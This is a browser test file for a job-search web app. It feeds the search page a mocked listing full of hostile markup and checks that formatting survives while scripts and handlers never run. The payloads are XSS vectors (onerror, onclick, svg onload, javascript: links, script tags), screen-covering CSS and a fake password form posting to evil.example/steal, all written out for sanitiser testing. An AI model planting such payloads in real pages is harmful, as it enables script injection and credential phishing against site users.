// A site that sends markup with scripts in a row: the formatting shows, no script runs.
// The demo site never sends such rows, so this one test stands in for a hostile site.
import { describe, expect, it } from 'vitest';
import { useBrowser } from './browser.ts';

const HOSTILE_ROW = {
  id: 1,
  mid: 2,
  ature: '<span style="color:red;position:fixed;inset:0">急聘</span>',
  stick: '',
  title: '<b>加粗职位</b><img src="x" onerror="window.__ran=1"><script>window.__ran=2</script>',
  nativeplace: '南湖区',
  salary: '3000-5000元',
  years: '不限',
  education: '不限',
  senddate: '2026-12-23',
  welfare:
    '<span onclick="window.__ran=3">五险一金</span><a href="javascript:window.__ran=4">链接</a>' +
    '<form action="https://evil.example/steal"><input name="pwd" type="password"><button>登录</button></form>' +
    '<style>section { display: none }</style><b id="nativeShell" data-v-1="">包住</b><div class="app-sheet">盖住</div>',
  company: '测试公司',
  mtype: '<svg onload="window.__ran=5"></svg>已认证',
  types: '销售',
  face: '',
};

describe('rich text from the site', () => {
  const browser = useBrowser();

  /** The search page, with the site's reply replaced by the hostile row. */
  async function searchShowingHostileRow() {
    const page = await browser.open();
    await page.route('**/apps/search.php?**', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, lists: [HOSTILE_ROW], total: 1, pages: 1 }) }),
    );
    await page.evaluate(() => (location.hash = '#/pages/index/search?keyword=测试'));
    return { page, row: page.locator('section[data-route="pages/index/search"] [data-posting-row]') };
  }

  it('renders formatted, and its scripts and handlers never run', async () => {
    const { page, row } = await searchShowingHostileRow();
    await expect.poll(() => row.locator('h3 b').count(), { timeout: 5000 }).toBe(1);
    expect(await row.locator('h3 b').textContent()).toBe('加粗职位');
    await row.locator('.welfare-tags span').click({ timeout: 3000 });
    await row.getByText('链接').dispatchEvent('click');
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
    expect(await row.locator('script, [onerror], [onclick], [onload]').count()).toBe(0);
    expect(await row.locator('a[href^="javascript"], svg').count()).toBe(0);
  });

  it('keeps its text and colours, but nothing that takes input, names a global or covers the app', async () => {
    const { page, row } = await searchShowingHostileRow();
    await expect.poll(() => row.locator('b').count(), { timeout: 5000 }).toBe(2);
    // The pop-up widgets' sheet, whose layers cover the screen, is in by now.
    await page.waitForFunction(() => [...document.styleSheets].some((sheet) => sheet.href?.includes('/widgets-')));
    expect(await row.locator('style, form, input, button, [id], [data-v-1]').count()).toBe(0);
    expect(await page.evaluate(() => 'nativeShell' in window)).toBe(false);
    const urgent = row.locator('span[style]', { hasText: '急聘' });
    expect(await urgent.evaluate((el) => [getComputedStyle(el).color, getComputedStyle(el).position])).toEqual(['rgb(255, 0, 0)', 'static']);
    expect(await row.getByText('盖住').evaluate((el) => getComputedStyle(el).position)).toBe('static');
    expect(await row.isVisible()).toBe(true);
  });
});
